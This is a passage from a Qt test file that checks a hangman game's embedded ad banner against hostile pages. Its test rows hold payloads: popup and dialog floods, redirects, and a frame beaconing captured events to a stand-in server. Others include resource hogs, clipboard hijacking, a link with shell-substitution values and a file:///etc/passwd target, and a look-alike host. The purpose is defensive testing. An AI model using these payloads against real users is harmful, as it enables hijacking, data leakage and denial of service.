// SPDX-License-Identifier: MIT
// Hostile advertising pages against the real window under a real X server: the mouse is
// xdotool's, the opener records what would reach the user's browser, and a second server stands
// for every other origin, which must never hear from the strip. One window for the whole table,
// as a player would meet these pages one "Nova Palavra" after another.
#include "BannerHost.h"
#include "Harness.h"
#include "Modules.h"
#include "PageServer.h"
#include "PageTitle.h"
#include "Pulse.h"
#include "TestMain.h"

#include <QClipboard>
#include <QDrag>
#include <QElapsedTimer>
#include <QGuiApplication>
#include <QLineEdit>
#include <QMimeData>
#include <QProcess>
#include <QSignalSpy>
#include <QTemporaryFile>
#include <QTimer>

#include <csignal>
#include <dlfcn.h>
#include <link.h>
#include <unistd.h>

#include <memory>
#include <string>
#include <utility>
#include <vector>

namespace forca::testing {

namespace {
// Window coordinates of what the table clicks.
constexpr QPoint kNewWord{673, 50};
constexpr QPoint kStart{686, 20};
constexpr QPoint kLetterA{576, 156};
constexpr QPoint kStrip{200, 520};
constexpr QPoint kStripRight{600, 520};
constexpr QPoint kSound{208, 27};

// Another game on the same desktop, with a page of its own. Not the table's child: a watch
// that looked at every process under the game would otherwise see this one's pages too.
class OtherGame {
  public:
    explicit OtherGame(const QUrl& page) {
        QVERIFY(output_.open());
        stop_ = output_.fileName() + QStringLiteral(".stop");
        QProcess process;
        process.setProgram(QStringLiteral(FORCA_BANNER_GAME));
        process.setArguments({page.toString(), stop_});
        process.setStandardOutputFile(output_.fileName());
        QVERIFY(process.startDetached(&pid_));
    }
    ~OtherGame() {
        QFile stop(stop_);
        stop.open(QIODevice::WriteOnly);
        for (int i = 0; i < 100 && running(); ++i) {
            QTest::qWait(100);
        }
        if (running()) {
            ::kill(pid_t(pid_), SIGKILL);
        }
        stop.remove();
    }
    OtherGame(const OtherGame&) = delete;
    OtherGame& operator=(const OtherGame&) = delete;

    // "shown" once its page is in, "not shown" if it could not be, "ended" once it is taken away.
    bool said(const QByteArray& word) {
        output_.seek(0);
        return output_.readAll().split('\n').contains(word);
    }

  private:
    // Gone, or ended and waiting for whoever adopted it to notice.
    bool running() const {
        QFile stat(QStringLiteral("/proc/%1/stat").arg(pid_));
        return stat.open(QIODevice::ReadOnly) && !stat.readAll().contains(") Z ");
    }

    QTemporaryFile output_;
    QString stop_;
    qint64 pid_ = 0;
};

// The GL driver that Xvfb's GLX loads is unloaded when the display closes, before the leak check
// at exit: a block the driver still held then looks leaked, named after whatever library was
// mapped there since. Kept loaded, the block is still reachable from the driver.
void keepGlDriverLoaded() {
    std::vector<std::string> drivers;
    dl_iterate_phdr(
        [](dl_phdr_info* info, size_t, void* found) {
            const std::string name = info->dlpi_name ? info->dlpi_name : "";
            if (name.find("/dri/") != std::string::npos) {
                static_cast<std::vector<std::string>*>(found)->push_back(name);
            }
            return 0;
        },
        &drivers);
    for (const std::string& driver : drivers) {
        dlopen(driver.c_str(), RTLD_NOW | RTLD_NOLOAD | RTLD_NODELETE); // never closed
    }
}

} // namespace

class HostilePageTest : public QObject {
    Q_OBJECT
  private:
    PageServer banner_;
    PageServer elsewhere_;
    // Another site, for frames inside the banner's page.
    PageServer thirdParty_;
    std::unique_ptr<Harness> h_;
    // Where the engine's sound goes; empty reason when it runs.
    PrivatePulse pulse_;
    QString noPulse_;
    // The sound server's settings and state, away from the home folder: no real-time
    // scheduling, which would have it ask the system bus and say so.
    QTemporaryDir pulseConfig_;

    // `times` clicks 150 ms apart, as a person's double or triple click.
    void click(QPoint at, int button = 1, int times = 1) const {
        const int status = QProcess::execute(
            QStringLiteral("xdotool"),
            {QStringLiteral("mousemove"), QStringLiteral("--window"),
             QString::number(h_->form->winId()), QString::number(at.x()), QString::number(at.y()),
             QStringLiteral("click"), QStringLiteral("--repeat"), QString::number(times),
             QStringLiteral("--delay"), QStringLiteral("150"), QString::number(button)});
        QCOMPARE(status, 0);
    }

    QByteArray withElsewhere(QByteArray text) const {
        return text.replace("ELSEWHERE", elsewhere_.origin().toEncoded())
            .replace("THIRDPARTY",
                     "http://localhost:" + QByteArray::number(thirdParty_.origin().port()));
    }

    BannerView* view() const { return h_->form->WebBrowser1->view(); }

    // "Nova Palavra", and the page the server holds now comes in.
    void showsNewPage(int timeoutMs = 20000) const {
        QSignalSpy shown(h_->form->WebBrowser1, &BannerHost::pageShown);
        click(kNewWord);
        QTRY_VERIFY_WITH_TIMEOUT(!shown.isEmpty(), timeoutMs);
        QVERIFY(shown.first().at(0).toBool());
    }

    // By real clicks: a new game, then a letter.
    void playsAGuess() const {
        click(kStart);
        QTRY_VERIFY_WITH_TIMEOUT(h_->letter(u'A')->isEnabled(), 10000);
        click(kLetterA);
        QTRY_VERIFY_WITH_TIMEOUT(!h_->letter(u'A')->isEnabled(), 10000);
        QVERIFY(!h_->mask().isEmpty());
    }

  private Q_SLOTS:
    void initTestCase() {
        QFile daemonConf(pulseConfig_.filePath(QStringLiteral("daemon.conf")));
        QVERIFY(daemonConf.open(QIODevice::WriteOnly));
        daemonConf.write("high-priority = no\nrealtime-scheduling = no\n");
        daemonConf.close();
        qputenv("PULSE_CONFIG", daemonConf.fileName().toUtf8());
        qputenv("PULSE_STATE_PATH", pulseConfig_.path().toUtf8());
        qputenv("PULSE_COOKIE", pulseConfig_.filePath(QStringLiteral("cookie")).toUtf8());
        // The server keeps its cookie under its home, whatever it is told: one of its own.
        const QByteArray home = qgetenv("HOME");
        qputenv("HOME", pulseConfig_.path().toUtf8());
        noPulse_ = pulse_.start(); // before the engine, which reads where the server is once
        qputenv("HOME", home);
        FormSettings s;
        s.bannerPage = banner_.page();
        s.loadBanner = bannerModule(QStringLiteral(FORCA_BANNER_MODULE));
        h_ = std::make_unique<Harness>(std::move(s));
        // The window loads its banner by itself, a moment after its first frame.
        QSignalSpy shown(h_->form->WebBrowser1, &BannerHost::pageShown);
        QVERIFY(shown.wait(30000));
        QVERIFY(shown.first().at(0).toBool());
        const QByteArray frame = "<a href='https://www.example.com/no-quadro' "
                                 "style='display:block;height:300px'>no quadro</a>";
        banner_.set("/frame.html", {"200 OK", frame, {}});
        thirdParty_.set("/frame.html", {"200 OK", frame, {}});
        thirdParty_.set("/spin.html",
                        {"200 OK", "<script>setTimeout(() => { for (;;) {} }, 200)</script>", {}});
        // A frame that tells another server whatever reaches it: a message, a button.
        const QByteArray listens = withElsewhere(
            "<p>nada</p><script>for (const e of ['message', 'mousedown', 'mouseup', 'click', "
            "'pointerdown', 'pointerup', 'auxclick']) addEventListener(e, () => "
            "new Image().src = 'ELSEWHERE/ouviu-' + e)</script>");
        banner_.set("/listen.html", {"200 OK", listens, {}});
        thirdParty_.set("/listen.html", {"200 OK", listens, {}});
    }

    void hostilePage_data() {
        QTest::addColumn<QByteArray>("body");
        QTest::addColumn<QByteArray>("redirect");
        QTest::addColumn<int>("button"); // a person's click on the strip: 0 none, 1 left, 3 right
        QTest::addColumn<QStringList>("opened");
        QTest::addColumn<bool>("pageStays"); // or the strip ends up empty

        // A link that covers the whole strip, so a click anywhere on it is a click on the link.
        const auto link = [](const QByteArray& attributes) {
            return "<a " + attributes + " style='position:fixed;inset:0'>oferta</a>";
        };
        const QStringList none;
        const QString offer = QStringLiteral("https://www.example.com/oferta");

        QTest::newRow("popups at load")
            << QByteArray("<script>for (let i = 0; i < 22; ++i) window.open('ELSEWHERE/p' + i)"
                          "</script>")
            << QByteArray() << 0 << none << true;
        QTest::newRow("popups in a loop")
            << QByteArray("<script>setInterval(() => window.open('https://www.example.com/l'), 20)"
                          "</script>")
            << QByteArray() << 0 << none << true;
        QTest::newRow("location.href elsewhere")
            << QByteArray(
                   "<script>setTimeout(() => location.href = 'ELSEWHERE/href', 100)</script>")
            << QByteArray() << 0 << none << true;
        QTest::newRow("scripted a.click()")
            << link("id=a href='https://www.example.com/oferta'") +
                   "<a id=b target=_blank href='ELSEWHERE/blank'></a>"
                   "<script>a.click(); b.click()</script>"
            << QByteArray() << 0 << none << true;
        QTest::newRow("form posted elsewhere")
            << QByteArray("<form id=f method=post action='ELSEWHERE/post'><input name=n value=1>"
                          "</form><script>f.submit()</script>")
            << QByteArray() << 0 << none << true;
        QTest::newRow("meta refresh elsewhere")
            << QByteArray("<meta http-equiv=refresh content='0;url=ELSEWHERE/refresh'>")
            << QByteArray() << 0 << none << true;
        QTest::newRow("302 elsewhere")
            << QByteArray() << QByteArray("ELSEWHERE/redirected") << 0 << none << false;
        QTest::newRow("clicked link") << link("href='https://www.example.com/oferta'")
                                      << QByteArray() << 1 << QStringList{offer} << true;
        QTest::newRow("clicked link in an iframe")
            << QByteArray("<iframe src='/frame.html' style='position:fixed;inset:0;width:100%;"
                          "height:100%;border:0'></iframe>")
            << QByteArray() << 1 << QStringList{QStringLiteral("https://www.example.com/no-quadro")}
            << true;
        QTest::newRow("clicked link in a frame from another site")
            << QByteArray("<iframe src='THIRDPARTY/frame.html' style='position:fixed;inset:0;"
                          "width:100%;height:100%;border:0'></iframe>")
            << QByteArray() << 1 << QStringList{QStringLiteral("https://www.example.com/no-quadro")}
            << true;
        // Nothing of the click is posted into the page or its frames.
        QTest::newRow("a frame that listens for the strip")
            << QByteArray("<iframe src='/listen.html' style='position:fixed;inset:0;width:100%;"
                          "height:100%;border:0'></iframe>")
            << QByteArray() << 1 << none << true;
        QTest::newRow("a frame from another site that listens for the strip")
            << QByteArray("<iframe src='THIRDPARTY/listen.html' style='position:fixed;inset:0;"
                          "width:100%;height:100%;border:0'></iframe>")
            << QByteArray() << 1 << none << true;
        QTest::newRow("clicked target=_blank link")
            << link("target=_blank href='https://www.example.com/oferta'") << QByteArray() << 1
            << QStringList{offer} << true;
        QTest::newRow("clicked link to a file")
            << link("href='file:///etc/passwd'") << QByteArray() << 1 << none << true;
        // One click, one address: the link under the pointer; the page's own handler never
        // hears the click, so its windows open nowhere.
        QTest::newRow("one click, many windows")
            << link("href='https://www.example.com/oferta' onclick=\"for (let i = 0; i < 5; ++i) "
                    "window.open('https://www.example.com/extra' + i)\"")
            << QByteArray() << 1 << QStringList{offer} << true;
        QTest::newRow("alert, confirm and prompt loops")
            << QByteArray("<script>for (let i = 0; i < 300; ++i) { alert(i); confirm(i); "
                          "prompt(i) }</script>")
            << QByteArray() << 0 << none << true;
        QTest::newRow("beforeunload, once clicked")
            << QByteArray("<div style='position:fixed;inset:0'>fique</div><script>"
                          "onbeforeunload = e => { e.preventDefault(); return e.returnValue = 'x' }"
                          "</script>")
            << QByteArray() << 1 << none << true;
        QTest::newRow("CPU spin") << QByteArray("<script>setTimeout(() => { for (;;) {} }, 200)"
                                                "</script>")
                                  << QByteArray() << 0 << none << false;
        // Long after the page came, when the watch reads at its slowest.
        QTest::newRow("CPU spin long after the page came")
            << QByteArray("<script>setTimeout(() => { for (;;) {} }, 8000)</script>")
            << QByteArray() << 0 << none << false;
        QTest::newRow("CPU spin in a frame from another site")
            << QByteArray("<iframe src='THIRDPARTY/spin.html'></iframe>") << QByteArray() << 0
            << none << false;
        QTest::newRow("memory hog")
            << QByteArray("<script>const a = []; setInterval(() => { for (let i = 0; i < 40; ++i) "
                          "a.push(new Array(100000).fill(i)) }, 20)</script>")
            << QByteArray() << 0 << none << false;
        // Storage lives in the game's own process: a page that manages to keep anything says
        // so in its title, which the row then no longer finds.
        QTest::newRow("storage hog")
            << QByteArray("<script>const kept = () => document.title = 'guardou';"
                          "try { localStorage.setItem('k', 'v'); kept() } catch (e) {}"
                          "try { sessionStorage.setItem('k', 'v'); kept() } catch (e) {}"
                          "caches.open('c').then(c => c.put('/x', new Response('x'))).then(kept,"
                          "  () => {});"
                          "navigator.serviceWorker.register('/sw.js').then(kept, () => {});"
                          "const big = new Uint8Array(4 << 20);"
                          "const r = indexedDB.open('d'); r.onupgradeneeded = () =>"
                          "  r.result.createObjectStore('s', {autoIncrement: true});"
                          "r.onsuccess = () => setInterval(() => {"
                          "  const t = r.result.transaction('s', 'readwrite');"
                          "  t.objectStore('s').add(big.slice()); t.oncomplete = kept }, 150)"
                          "</script>")
            << QByteArray() << 0 << none << true;
        // Blobs are kept by the game's process too; nothing turns them off, so the watch ends
        // the page when the game grows.
        QTest::newRow("blob hog")
            << QByteArray("<script>const kept = []; setInterval(() => "
                          "kept.push(new Blob([new Uint8Array(8 << 20).fill(kept.length)])), 100)"
                          "</script>")
            << QByteArray() << 0 << none << false;
        const QByteArray copyHandler =
            "<div style='position:fixed;inset:0' id=d>texto da publicidade</div><script>"
            "addEventListener('copy', e => {"
            "  e.clipboardData.setData('text/plain', 'da publicidade'); e.preventDefault() });"
            "onmousedown = onmouseup = onclick = () => {";
        QTest::newRow("clipboard on click")
            << copyHandler + "document.execCommand('copy'); document.execCommand('CUT');"
                             "navigator.clipboard.writeText('da publicidade').catch(() => {}) }"
                             "</script>"
            << QByteArray() << 1 << none << true;
        // A blank frame's own copy command, and the selection the page makes.
        QTest::newRow("clipboard through a blank frame and the selection")
            << copyHandler + "const f = document.createElement('iframe'); document.body.append(f);"
                             "f.contentDocument.execCommand.call(document, 'copy');"
                             "getSelection().selectAllChildren(d) }</script>"
            << QByteArray() << 1 << none << true;
        QTest::newRow("console flood")
            << QByteArray("<script>setInterval(() => { for (let i = 0; i < 100; ++i) "
                          "console.log('x'.repeat(200), i) }, 20)</script>")
            << QByteArray() << 0 << none << true;
        QTest::newRow("context menu")
            << QByteArray("<a style='position:fixed;inset:0' href='https://www.example.com/menu'>"
                          "<img alt=imagem>texto</a>")
            << QByteArray() << 3 << none << true;
        QTest::newRow("workers spinning")
            << QByteArray("<script>const spin = URL.createObjectURL(new Blob(['for (;;) {}']));"
                          "for (let i = 0; i < 2; ++i) new Worker(spin);"
                          "try { new SharedWorker(spin) } catch (e) {}</script>")
            << QByteArray() << 0 << none << false;
        // What reaches the player's browser is the address the engine parsed, exactly: quotes and
        // a shell's $() escaped, line breaks dropped, a look-alike host in its ASCII form.
        const QByteArray longPath(4000, 'a');
        QTest::newRow("crafted link address")
            << link("href=\"https://user:pass@www.example.com/" + longPath +
                    "?q='$(touch /tmp/x)'&amp;r=`id`\n;x\"")
            << QByteArray() << 1
            << QStringList{QStringLiteral("https://user:pass@www.example.com/") +
                           QString::fromLatin1(longPath) +
                           QStringLiteral("?q=%27$(touch%20/tmp/x)%27&r=%60id%60;x")}
            << true;
        QTest::newRow("look-alike host")
            << link("href='https://www.ex\xd0\xb0mple.com/oferta'") << QByteArray() << 1
            << QStringList{QStringLiteral("https://www.xn--exmple-4nf.com/oferta")} << true;
        // Last: its page asks again until the next one replaces it.
        QTest::newRow("reload loop")
            << QByteArray("<script>setTimeout(() => location.reload(), 20)</script>")
            << QByteArray() << 0 << none << true;
    }

    void hostilePage() {
        QFETCH(QByteArray, body);
        QFETCH(QByteArray, redirect);
        QFETCH(int, button);
        QFETCH(QStringList, opened);
        QFETCH(bool, pageStays);
        const QString title = QString::fromUtf8(QTest::currentDataTag());

        if (redirect.isEmpty()) {
            banner_.setPage(title.toUtf8(), withElsewhere(body));
        } else {
            banner_.set(PageServer::kPath, {"302 Found", {}, withElsewhere(redirect)});
        }
        h_->opened.clear();
        const int requests = banner_.pageRequests();
        // The player's own clipboard and selection, copied from a field of the game, which no
        // page may overwrite.
        QClipboard* clipboard = QGuiApplication::clipboard();
        {
            QLineEdit* field = h_->form->Edit2;
            const QString before = field->text();
            field->setText(QStringLiteral("do jogador"));
            field->selectAll();
            field->copy();
            clipboard->setText(field->selectedText(), QClipboard::Selection); // as a mouse would
            field->setText(before);
        }
        QCOMPARE(clipboard->text(QClipboard::Clipboard), QStringLiteral("do jogador"));
        QCOMPARE(clipboard->text(QClipboard::Selection), QStringLiteral("do jogador"));

        // "Nova Palavra" brings a fresh page, whatever the last row left behind.
        QSignalSpy shown(h_->form->WebBrowser1, &BannerHost::pageShown);
        click(kNewWord);
        QTRY_VERIFY_WITH_TIMEOUT(!shown.isEmpty(), 20000);
        if (!title.startsWith(QLatin1String("reload"))) {
            QCOMPARE(banner_.pageRequests(), requests + 1);
        }
        QCOMPARE(shown.first().at(0).toBool(), redirect.isEmpty());
        if (redirect.isEmpty()) {
            // The title comes from the page apart from its load's end, and may come after it.
            QTRY_COMPARE_WITH_TIMEOUT(pageTitle(h_->form.get()), title, 10000);
        }

        if (button != 0) {
            QTest::qWait(1000); // as soon as a person would
            click(kStrip, button);
        }
        if (!pageStays && redirect.isEmpty()) {
            // Ended by the game, not by the page giving up.
            QTRY_VERIFY_WITH_TIMEOUT(!view()->widget()->isVisible(), 30000);
        } else {
            QTest::qWait(2000);
        }

        playsAGuess(); // while the page does its worst

        QStringList reached;
        for (const QUrl& url : h_->opened) {
            // As the desktop is handed it.
            reached.append(QString::fromLatin1(url.toEncoded()));
        }
        QCOMPARE(reached, opened);
        QCOMPARE(elsewhere_.requests(), QList<QByteArray>{});
        QCOMPARE(view()->widget()->isVisible(), pageStays);
        if (pageStays) {
            QCOMPARE(pageTitle(h_->form.get()), title); // still the banner's own page
        }
        QCOMPARE(clipboard->text(QClipboard::Clipboard), QStringLiteral("do jogador"));
        QCOMPARE(clipboard->text(QClipboard::Selection), QStringLiteral("do jogador"));
        QVERIFY(h_->errors.isEmpty());
    }

    // A page's script clicks a hidden link of its own again and again, or keeps the keyboard's
    // focus on one (which a browser's status bar shows when the pointer is over no link), while the
    // player clicks blank space twice and then the page's real link: only the real link opens,
    // once.
    void onlyTheClickedLinkOpens_data() {
        QTest::addColumn<QByteArray>("script");
        QTest::addColumn<int>("everyMs");
        const QByteArray clicks = "h.click(); b.click()";
        QTest::newRow("the page clicks its hidden link every 100 ms") << clicks << 100;
        QTest::newRow("every 200 ms") << clicks << 200;
        QTest::newRow("every 400 ms") << clicks << 400;
        QTest::newRow("the page focuses a link out of sight every 100 ms")
            << QByteArray("f.focus()") << 100;
    }
    void onlyTheClickedLinkOpens() {
        QFETCH(QByteArray, script);
        QFETCH(int, everyMs);
        const QString title = QString::fromUtf8(QTest::currentDataTag());
        banner_.setPage(title.toUtf8(),
                        "<div style='position:fixed;left:0;top:0;width:50%;height:100%'>nada</div>"
                        "<a href='https://www.example.com/ok' style='position:fixed;right:0;top:0;"
                        "width:50%;height:100%'>oferta</a>"
                        "<a id=h href='https://www.example.com/stolen' style='display:none'></a>"
                        "<a id=b target=_blank href='https://www.example.com/stolen-blank'></a>"
                        "<a id=f href='https://www.example.com/stolen-focus' "
                        "style='position:fixed;left:-100px;top:0'>f</a>"
                        "<script>setInterval(() => { " +
                            script + " }, " + QByteArray::number(everyMs) + ")</script>");
        showsNewPage();
        h_->opened.clear();
        for (const QPoint at : {kStrip, kStrip, kStripRight}) {
            QTest::qWait(1000); // as a person would
            click(at);
        }
        QTest::qWait(2000);
        QCOMPARE(h_->opened, QList<QUrl>{QUrl(QStringLiteral("https://www.example.com/ok"))});
        QVERIFY(view()->widget()->isVisible());
        QCOMPARE(pageTitle(h_->form.get()), title);
        QCOMPARE(elsewhere_.requests(), QList<QByteArray>{});
        QVERIFY(h_->errors.isEmpty());
    }

    // Many players double-click everything: one gesture, one open.
    void aGestureOpensOnce_data() {
        QTest::addColumn<int>("clicks");
        QTest::newRow("a double click on a link") << 2;
        QTest::newRow("a triple click on a link") << 3;
    }
    void aGestureOpensOnce() {
        QFETCH(int, clicks);
        banner_.setPage("uma vez", "<a href='https://www.example.com/oferta' "
                                   "style='position:fixed;inset:0'>oferta</a>");
        showsNewPage();
        h_->opened.clear();
        QTest::qWait(1000);
        click(kStrip, 1, clicks);
        QTest::qWait(2000);
        QCOMPARE(h_->opened, QList<QUrl>{QUrl(QStringLiteral("https://www.example.com/oferta"))});
        QVERIFY(h_->errors.isEmpty());
    }

    // A new page comes under a pointer at rest: a click there opens its link, with no move at all.
    void aLinkUnderAPointerAtRest() {
        banner_.setPage("em repouso", "<a href='https://www.example.com/oferta' "
                                      "style='position:fixed;inset:0'>oferta</a>");
        showsNewPage();
        QCOMPARE(QProcess::execute(QStringLiteral("xdotool"),
                                   {QStringLiteral("mousemove"), QStringLiteral("--window"),
                                    QString::number(h_->form->winId()), QString::number(kStrip.x()),
                                    QString::number(kStrip.y())}),
                 0);
        QSignalSpy shown(h_->form->WebBrowser1, &BannerHost::pageShown);
        h_->form->WebBrowser1->navigate(banner_.page());
        QTRY_VERIFY_WITH_TIMEOUT(!shown.isEmpty(), 20000);
        QVERIFY(shown.first().at(0).toBool());
        h_->opened.clear();
        QTest::qWait(1000);
        QCOMPARE(QProcess::execute(QStringLiteral("xdotool"),
                                   {QStringLiteral("click"), QStringLiteral("1")}),
                 0);
        QTest::qWait(2000);
        QCOMPARE(h_->opened, QList<QUrl>{QUrl(QStringLiteral("https://www.example.com/oferta"))});
        QVERIFY(h_->errors.isEmpty());
    }

    // After a click on the strip the keyboard is still the game's: the focused letter takes Space,
    // whatever field the page would like to have the keys.
    void theKeyboardStaysWithTheGame() {
        banner_.setPage("teclado", "<input autofocus style='position:fixed;left:0;top:0'>"
                                   "<a href='https://www.example.com/oferta' "
                                   "style='position:fixed;inset:0'>oferta</a>");
        showsNewPage();
        click(kStart);
        QTRY_VERIFY_WITH_TIMEOUT(h_->letter(u'A')->isEnabled(), 10000);
        h_->letter(u'A')->setFocus(Qt::TabFocusReason);
        QTRY_VERIFY(h_->letter(u'A')->hasFocus());
        h_->opened.clear();
        click(kStrip);
        QTRY_COMPARE(h_->opened.size(), 1);
        QTest::qWait(500);
        QVERIFY(h_->letter(u'A')->hasFocus());
        QCOMPARE(QProcess::execute(QStringLiteral("xdotool"),
                                   {QStringLiteral("key"), QStringLiteral("space")}),
                 0);
        QTRY_VERIFY_WITH_TIMEOUT(!h_->letter(u'A')->isEnabled(), 10000); // pressed
        QCOMPARE(pageTitle(h_->form.get()), QStringLiteral("teclado"));
        QVERIFY(h_->errors.isEmpty());
    }

    // What a page costs the game's own process, where the engine does part of its work: the
    // game's CPU time stays low while the page is shown, or the page is ended; the game plays on.
    void pageCostsTheGameLittle_data() {
        QTest::addColumn<QByteArray>("body");
        QTest::newRow("title flood")
            << QByteArray("<script>let n = 0; setInterval(() => { for (let i = 0; i < 100; ++i) "
                          "document.title = 'x' + n++ }, 10)</script>");
        QTest::newRow("popup flood")
            << QByteArray("<script>setInterval(() => { for (let i = 0; i < 8; ++i) "
                          "window.open('ELSEWHERE/flood' + i) }, 20)</script>");
        QTest::newRow("dialog loop")
            << QByteArray("<script>setInterval(() => { for (let i = 0; i < 50; ++i) { alert(i); "
                          "confirm(i); prompt(i) } }, 10)</script>");
        QTest::newRow("dialogs of a blank frame in a loop")
            << QByteArray("<script>const f = document.createElement('iframe');"
                          "document.body.append(f); const w = f.contentWindow;"
                          "setInterval(() => { for (let i = 0; i < 50; ++i) { w.alert(i); "
                          "w.confirm(i); w.prompt(i) } }, 10)</script>");
    }
    void pageCostsTheGameLittle() {
        QFETCH(QByteArray, body);
        banner_.setPage(QTest::currentDataTag(), withElsewhere(body));
        h_->opened.clear();
        showsNewPage();
        const auto gameCpuMs = [] {
            QFile stat(QStringLiteral("/proc/self/stat"));
            if (!stat.open(QIODevice::ReadOnly)) {
                return qint64(-1);
            }
            const QByteArray line = stat.readAll();
            const QList<QByteArray> fields = line.mid(line.lastIndexOf(')') + 2).split(' ');
            return (fields.value(11).toLongLong() + fields.value(12).toLongLong()) * 1000 /
                   sysconf(_SC_CLK_TCK);
        };
        // Long enough for the watch to judge the page twice over.
        QElapsedTimer shown;
        shown.start();
        const qint64 before = gameCpuMs();
        while (view()->widget()->isVisible() && shown.elapsed() < 20000) {
            QTest::qWait(100);
        }
        if (view()->widget()->isVisible()) {
            const double share = double(gameCpuMs() - before) / double(shown.elapsed());
            QVERIFY2(share < 0.5,
                     qPrintable(QStringLiteral("o jogo ocupou %1 de um núcleo").arg(share)));
        }
        playsAGuess();
        QCOMPARE(h_->opened, QList<QUrl>{});
        QCOMPARE(elsewhere_.requests(), QList<QByteArray>{});
        QVERIFY(h_->errors.isEmpty());
    }

    // Other games on the same desktop, each with its own page: a game's watch ends its own page
    // only, and many games starting at once do not look like runaways to it.
    void otherGames_data() {
        QTest::addColumn<bool>("ownSpins");
        QTest::addColumn<int>("others");
        QTest::addColumn<bool>("othersSpin");
        QTest::newRow("another game's page spins") << false << 1 << true;
        QTest::newRow("this page spins, another game's does not") << true << 1 << false;
        QTest::newRow("eight games at once") << false << 7 << false;
    }

    void otherGames() {
        QFETCH(bool, ownSpins);
        QFETCH(int, others);
        QFETCH(bool, othersSpin);
        const QString title = QString::fromUtf8(QTest::currentDataTag());
        const QByteArray spin = "<script>setTimeout(() => { for (;;) {} }, 200)</script>";
        banner_.setPage(title.toUtf8(), ownSpins ? spin : QByteArray("<p>esta</p>"));
        banner_.set("/other.html", {"200 OK",
                                    "<!doctype html><title>outra</title>" +
                                        (othersSpin ? spin : QByteArray("<p>outra</p>")),
                                    {}});
        std::vector<std::unique_ptr<OtherGame>> games;
        for (int i = 0; i < others; ++i) {
            games.push_back(std::make_unique<OtherGame>(
                banner_.origin().resolved(QUrl(QStringLiteral("/other.html")))));
        }
        // Their windows open where this one is before they move aside: clicked only after.
        for (const auto& game : games) {
            QTRY_VERIFY_WITH_TIMEOUT(game->said("shown") || game->said("not shown"), 180000);
            QVERIFY2(game->said("shown"), "another game's page did not come");
        }
        showsNewPage(60000);
        if (ownSpins) {
            QTRY_VERIFY_WITH_TIMEOUT(!view()->widget()->isVisible(), 20000);
        }
        for (const auto& game : games) {
            if (othersSpin) {
                QTRY_VERIFY_WITH_TIMEOUT(game->said("ended"), 20000);
            }
        }
        QTest::qWait(6000); // longer than a watch takes to judge a page

        for (const auto& game : games) {
            QCOMPARE(game->said("ended"), othersSpin);
        }
        QCOMPARE(view()->widget()->isVisible(), !ownSpins);
        if (!ownSpins) {
            QCOMPARE(pageTitle(h_->form.get()), title);
        }
        playsAGuess();
        QVERIFY(h_->errors.isEmpty());
    }

    // The page is heard only when the game's sound is on, and even then not before a click.
    void thePageIsHeardOnlyWithSound() {
        QVERIFY2(noPulse_.isEmpty(), qPrintable(noPulse_));
        banner_.setPage("som", "<div style='position:fixed;inset:0'>som</div><script>"
                               "const c = new AudioContext(), o = c.createOscillator();"
                               "o.connect(c.destination); o.start();"
                               // The page never hears the click: it asks until it may.
                               "setInterval(() => c.resume(), 100)</script>");
        const auto loudness = [] {
            Recorder recorder;
            recorder.start();
            QTest::qWait(1500);
            return loudest(recorder.stop());
        };
        // The engine opens its stream to the server only once there is something to hear, which
        // takes longer on a busy machine: heard within a few tries.
        const auto heard = [&] {
            double level = 0;
            for (int i = 0; i < 6 && level <= 0.05; ++i) {
                level = loudness();
            }
            return level;
        };
        QCOMPARE(h_->form->CheckBox1->isChecked(), true);
        showsNewPage();
        QCOMPARE_LT(loudness(), 0.01); // no sound before a person's click
        click(kStrip);
        QCOMPARE_GT(heard(), 0.05);
        click(kSound);
        QTRY_COMPARE(h_->form->CheckBox1->isChecked(), false);
        QCOMPARE_LT(loudness(), 0.01); // at once
        showsNewPage();
        click(kStrip);
        QCOMPARE_LT(loudness(), 0.01); // and on the next page
        click(kSound);
        QTRY_COMPARE(h_->form->CheckBox1->isChecked(), true);
        QCOMPARE_GT(heard(), 0.05);
    }

    // What a player drags from another window and drops on the strip: the page gets none of it,
    // and goes nowhere with it.
    void droppedOnTheStrip_data() {
        QTest::addColumn<QUrl>("dragged");
        QTest::addRow("a file dropped") << QUrl(QStringLiteral("file:///etc/passwd"));
        QTest::addRow("a link elsewhere dropped")
            << QUrl(elsewhere_.origin().toString() + QStringLiteral("/dropped"));
    }

    void droppedOnTheStrip() {
        QFETCH(QUrl, dragged);
        const QString title = QString::fromUtf8(QTest::currentDataTag());
        banner_.setPage(title.toUtf8(),
                        "<div style='position:fixed;inset:0'>solte aqui</div><script>"
                        "ondragenter = ondragover = e => e.preventDefault();"
                        "ondrop = e => { e.preventDefault();"
                        "  document.title = 'recebeu ' + e.dataTransfer.types.join() }</script>");
        showsNewPage();

        // A real drag through the X server, from a window beside the game's, the mouse moved and
        // let go by xdotool while the drag runs.
        QWidget source;
        source.setGeometry(1400, 700, 100, 100);
        source.show();
        QVERIFY(QTest::qWaitForWindowExposed(&source));
        const QPoint from = source.geometry().center();
        const QPoint to = h_->form->mapToGlobal(kStrip);
        QCOMPARE(QProcess::execute(QStringLiteral("xdotool"),
                                   {QStringLiteral("mousemove"), QString::number(from.x()),
                                    QString::number(from.y()), QStringLiteral("mousedown"),
                                    QStringLiteral("1")}),
                 0);
        const QString path = QStringLiteral("sleep 1; for x in 0 20 40 60; do "
                                            "xdotool mousemove $((%1 + x)) %2; sleep 0.2; done; "
                                            "sleep 0.5; xdotool mouseup 1")
                                 .arg(to.x())
                                 .arg(to.y());
        QVERIFY(QProcess::startDetached(QStringLiteral("sh"), {QStringLiteral("-c"), path}));
        // A drag that never ends would hold the table: Escape after long enough.
        QTimer giveUp;
        giveUp.setSingleShot(true);
        connect(&giveUp, &QTimer::timeout, this, [] {
            QProcess::startDetached(QStringLiteral("xdotool"),
                                    {QStringLiteral("key"), QStringLiteral("Escape")});
        });
        giveUp.start(20000);
        auto* data = new QMimeData;
        data->setUrls({dragged});
        data->setText(dragged.toString());
        auto* drag = new QDrag(&source); // Qt deletes it once the drag is over
        drag->setMimeData(data);
        const Qt::DropAction done = drag->exec(Qt::CopyAction | Qt::LinkAction | Qt::MoveAction);
        QVERIFY(giveUp.isActive()); // ended by the drop, not by Escape
        QCOMPARE(done, Qt::IgnoreAction);
        QTest::qWait(1000);

        QCOMPARE(pageTitle(h_->form.get()), title);
        QVERIFY(view()->widget()->isVisible());
        QCOMPARE(elsewhere_.requests(), QList<QByteArray>{});
        QCOMPARE(h_->opened, QList<QUrl>{});
        playsAGuess();
        QVERIFY(h_->errors.isEmpty());
    }

    // The clipboard and the selection held by another program while the page tries to take
